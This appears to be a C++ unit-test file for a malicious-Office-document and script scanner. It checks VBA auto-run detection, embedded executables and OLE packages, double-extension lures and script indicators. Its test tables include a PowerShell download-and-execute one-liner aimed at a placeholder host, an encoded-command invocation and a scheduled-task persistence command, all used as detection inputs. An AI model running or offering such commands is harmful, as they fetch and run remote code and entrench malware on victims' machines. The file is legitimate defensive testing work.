/*
 * Calls the office and script checks directly with byte strings and compares what they report:
 * titles, severities, locations and details. The finding checks append to a list owned by the
 * caller, so the tests clear it or make a new one before the next input. The path and filename
 * helpers return their answer instead and are compared row by row. Most inputs sit in tables whose
 * label or location is printed when a row fails.
 */
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include <fmt/format.h>

#include "src/office_threat/office_checks.hpp"
#include "src/office_threat/script_checks.hpp"
#include "src/office_threat/tests/hostile_fixtures.hpp"

namespace halvoren::office_threat {
namespace {

// A plain literal becomes a string_view and ends at its first zero byte, so data with zeros inside
// has to arrive as a std::string built with its length.
std::vector<std::uint8_t> b(std::string_view s) { return {s.begin(), s.end()}; }
// Widens ASCII to UTF-16LE by adding a zero after each character, so A becomes 41 00. It is not
// meant for bytes above 7F.
std::string le(std::string_view s) {
  std::string o;
  for (char c : s) {
    o += c;
    o += '\0';
  }
  return o;
}

using fixtures::titles;

TEST(OfficeChecks, AutoRunEntryPointsOncePerNameInFirstOccurrenceOrder) {
  Findings f;
  // AutoOpen and autoopen count as one name, so two hits give one finding.
  find_vba_autorun_entry_points(b("Sub AutoOpen()\n x = 1\n autoopen\nEnd Sub"), "/Macros/VBA/Module1", f);
  ASSERT_EQ(f.size(), 1u);
  EXPECT_EQ(f[0].title, "VBA auto-run entry point");
  EXPECT_EQ(f[0].severity, ThreatSeverity::Critical);
  EXPECT_EQ(f[0].location, "/Macros/VBA/Module1");
  EXPECT_EQ(f[0].detail, "'AutoOpen' found in this stream (ASCII)");
  EXPECT_EQ(f[0].explanation,
            (std::vector<std::string>{"this routine runs the moment the document is opened and macros are enabled - the victim never chooses to run it",
                                      "the name was recovered from raw stream bytes; read the macro source in an isolated environment to see what it does"}));
  f.clear();
  // The detail shows a fixed spelling, not the text as found: document_OPEN is reported as
  // Document_Open.
  find_vba_autorun_entry_points(b("xx" + le("document_OPEN") + "yy"), "s", f);
  ASSERT_EQ(f.size(), 1u);
  EXPECT_EQ(f[0].detail, "'Document_Open' found in this stream (UTF-16LE)");
  f.clear();
  // AutoClose occurs in both encodings but is reported once, under the ASCII hit that comes first.
  // Auto_Open and AutoOpen are separate names, and the findings follow the order of the text.
  find_vba_autorun_entry_points(b("Workbook_Activate AutoClose " + le("AutoClose") + " Auto_Open AutoExec Workbook_Open Document_Open AutoOpen"), "s", f);
  std::vector<std::string> details;
  for (const auto& x : f) details.push_back(x.detail);
  EXPECT_EQ(details, (std::vector<std::string>{
                         "'Workbook_Activate' found in this stream (ASCII)", "'AutoClose' found in this stream (ASCII)",
                         "'Auto_Open' found in this stream (ASCII)", "'AutoExec' found in this stream (ASCII)",
                         "'Workbook_Open' found in this stream (ASCII)", "'Document_Open' found in this stream (ASCII)",
                         "'AutoOpen' found in this stream (ASCII)"}));
}

TEST(OfficeChecks, EmbeddedObjects) {
  auto ole10 = [](std::string_view name, std::size_t pad = 0) {
    // The explicit length 6 is needed because the literal holds zero bytes. The name starts at
    // offset 6 and runs to the zero byte added below.
    std::string s("\x10\x00\x00\x00\x02\x00", 6);
    s += name;
    s += std::string(pad, 'x');
    s += '\0';
    s += "rest";
    return b(s);
  };
  struct Case {
    std::vector<std::uint8_t> bytes;
    const char* location;
    std::vector<std::string> titles;
    ThreatSeverity severity;
    const char* detail;
  };
  // An MZ start is reported as an executable even in an Ole10Native stream, with no package
  // finding beside it. For packages the extension of the name sets the severity: .exe and .js are
  // Critical, .docx or none is a Warning. The literal before b.js is split because that b would
  // otherwise be read as another hex digit of the escape.
  const Case cases[] = {
      {b("MZ\x90"), "/\xc2\xb7Ole10Native", {"Embedded executable"}, ThreatSeverity::Critical,
       "the contents begin with an MZ/PE header - a Windows executable is stored inside this document"},
      {ole10("invoice.pdf.exe"), "/ObjectPool/_1/\xc2\xb7Ole10Native", {"Embedded OLE package"}, ThreatSeverity::Critical,
       "packaged object, original filename 'invoice.pdf.exe'"},
      {ole10("report.docx"), "/\xc2\xb7OLE10NATIVE", {"Embedded OLE package"}, ThreatSeverity::Warning,
       "packaged object, original filename 'report.docx'"},
      {ole10("noext"), "/\xc2\xb7Ole10Native", {"Embedded OLE package"}, ThreatSeverity::Warning,
       "packaged object, original filename 'noext'"},
      {ole10("a\tb.js"), "/\xc2\xb7Ole10Native", {"Embedded OLE package"}, ThreatSeverity::Critical,
       "packaged object, original filename 'a\xc2\xb7" "b.js'"},
      // 259 name bytes end at offset 265: still inside the field; 260 do not.
      {ole10(std::string(255, 'n') + ".exe"), "/\xc2\xb7Ole10Native", {"Embedded OLE package"}, ThreatSeverity::Critical, nullptr},
      {ole10(std::string(256, 'n') + ".exe"), "/\xc2\xb7Ole10Native", {}, ThreatSeverity::Info, nullptr},
      {ole10(""), "/\xc2\xb7Ole10Native", {}, ThreatSeverity::Info, nullptr},
      {ole10("x.exe"), "/Contents", {}, ThreatSeverity::Info, nullptr},
      {b("\x10\x00\x00"), "/\xc2\xb7Ole10Native", {}, ThreatSeverity::Info, nullptr},
  };
  for (const auto& c : cases) {
    Findings f;
    check_embedded_object(c.bytes, c.location, f);
    EXPECT_EQ(titles(f), c.titles) << c.location;
    // Rows that expect no finding stop here, so their Info severity is never compared.
    if (f.empty()) continue;
    EXPECT_EQ(f[0].severity, c.severity);
    EXPECT_EQ(f[0].location, c.location);
    if (c.detail) {
      EXPECT_EQ(f[0].detail, c.detail);
    }
  }
}

TEST(OfficeChecks, VbaPartAndDoubleExtension) {
  // Case is ignored, but a trailing space or the customXml folder is enough to fail.
  EXPECT_TRUE(is_vba_project_part("XL/vbaProject.bin"));
  EXPECT_TRUE(is_vba_project_part("word/vbaproject.bin"));
  EXPECT_FALSE(is_vba_project_part("xl/vbaProject.bin "));
  EXPECT_FALSE(is_vba_project_part("customXml/vbaProject.bin"));
  using P = std::optional<std::pair<std::string, std::string>>;
  // Only the last two extensions count, lowercased and with spaces trimmed. scan.exe.pdf gives
  // nothing since it ends in pdf, pdf.x.exe since x stands in between, and pdf.exe since pdf is
  // the stem there.
  const std::pair<const char*, P> cases[] = {
      {"invoice.pdf.exe", P({"pdf", "exe"})},   {"invoice.PDF .EXE", P({"pdf", "exe"})},
      {"pdf.exe", P()},                         {"scan.exe.pdf", P()},
      {"a.b.pdf.scr", P({"pdf", "scr"})},       {"report.final.docx.js", P({"docx", "js"})},
      {"pdf.x.exe", P()},                       {"dir.pdf/x.txt.exe", P({"txt", "exe"})},
  };
  for (const auto& [name, want] : cases) EXPECT_EQ(double_extension_lure(name), want) << name;
}

// titles and details run in parallel, one detail for each expected finding, in the order reported.
struct ScriptCase {
  const char* what;
  std::string text;
  std::vector<std::string> titles;
  std::vector<std::string> details;
};

TEST(ScriptChecks, MarkersTable) {
  // Runs on either side of the reporting threshold: 200 base64 characters are reported, 119 are
  // not.
  const std::string b200(200, 'A'), b119(119, 'Q');
  // A network marker together with an execution marker gives one downloader finding in place of
  // two separate ones. The detail quotes the marker in lower case with its last character, hence
  // iex with an open bracket in one row and iex with a space in the next.
  const ScriptCase cases[] = {
      {"downloader", "IEX(New-Object Net.WebClient).DownloadString('http://x/y')", {"Script downloads and executes"},
       {"run.ps1 both retrieves content from the network (downloadstring) and executes content (iex(). That pairing is a downloader."}},
      {"iex with a space", "IEX (New-Object Net.WebClient).DownloadString('http://x/y')", {"Script downloads and executes"},
       {"run.ps1 both retrieves content from the network (downloadstring) and executes content (iex ). That pairing is a downloader."}},
      {"network only", "Invoke-WebRequest http://x -OutFile y", {"Script contacts the network"},
       {"run.ps1 retrieves content from the network (invoke-webrequest)"}},
      {"exec only", "CMD /C dir", {"Script executes dynamic content"}, {"run.ps1 executes content built at run time (cmd /c)"}},
      {"encoded with a run", "powershell -EncodedCommand " + b200, {"Script carries encoded content"},
       {"run.ps1 decodes an encoded command and carries a 200-character base64 run"}},
      {"run only", "x = '" + b200 + "'", {"Script carries encoded content"}, {"run.ps1 carries a 200-character base64 run"}},
      {"encoded without a run", "[Convert]::FromBase64String($x)", {"Script carries encoded content"}, {"run.ps1 decodes an encoded command"}},
      {"run of 119", "x = '" + b119 + "'", {"Script read, nothing flagged"}, {"run.ps1 was read in full and matched no indicator"}},
      {"hidden and persistence", "powershell -NoProfile; schtasks /create", {"Script hides its own execution", "Script establishes persistence"},
       {"run.ps1 suppresses its window or bypasses execution policy", "run.ps1 writes a run key, startup entry or scheduled task"}},
      {"utf-16", le("Start-Process calc"), {"Script executes dynamic content"}, {"run.ps1 executes content built at run time (start-process)"}},
      {"not text", std::string("\x01\x02\x03\x04\x05\x06\x07\x08\x80\x81", 10), {"Script is not text"},
       {"run.ps1 carries a script extension but its contents are not text, so it was NOT read as one"}},
  };
  for (const auto& c : cases) {
    Findings f;
    check_script_content("run.ps1", b(c.text), "whole file", f);
    EXPECT_EQ(titles(f), c.titles) << c.what;
    std::vector<std::string> details;
    for (const auto& x : f) details.push_back(x.detail);
    EXPECT_EQ(details, c.details) << c.what;
  }
  Findings f;
  check_script_content("run.ps1", b("powershell -EncodedCommand " + b200), "whole file", f);
  // A decode command plus a long run is Critical; the run alone, below, stays a Warning.
  EXPECT_EQ(f[0].severity, ThreatSeverity::Critical);
  f.clear();
  check_script_content("run.ps1", b("x = '" + b200 + "'"), "whole file", f);
  EXPECT_EQ(f[0].severity, ThreatSeverity::Warning);
  f.clear();
  check_script_content("run.ps1", {}, "whole file", f);
  // Empty contents give no finding at all, not even the notice that the script was read.
  EXPECT_TRUE(f.empty());
}

TEST(ScriptChecks, ReadLimitAtNAndNPlusOne) {
  for (std::size_t n : {kScriptReadLimit, kScriptReadLimit + 1, std::size_t{600000}}) {
    std::vector<std::uint8_t> clean(n, 'a');
    // Newlines at 50, 101, 152 and so on keep the runs of letters at 50 or fewer, since one
    // unbroken run would itself look like base64.
    for (std::size_t i = 50; i < n; i += 51) clean[i] = '\n';
    Findings f;
    check_script_content("big.js", clean, "whole file", f);
    // At 524288 bytes the script is read in full; one byte more swaps that notice for the partial
    // one, so the count stays at one.
    ASSERT_EQ(f.size(), 1u) << n;
    if (n == kScriptReadLimit) {
      EXPECT_EQ(f[0].title, "Script read, nothing flagged");
      EXPECT_EQ(f[0].severity, ThreatSeverity::Info);
    } else {
      EXPECT_EQ(f[0].title, "Script only PARTLY read");
      EXPECT_EQ(f[0].detail, fmt::format("big.js is {} bytes and only the first 524288 were examined", n));
      EXPECT_EQ(f[0].explanation, (std::vector<std::string>{"the remainder was NOT examined and nothing above covers it"}));
    }
  }
}

}  // namespace
}  // namespace halvoren::office_threat
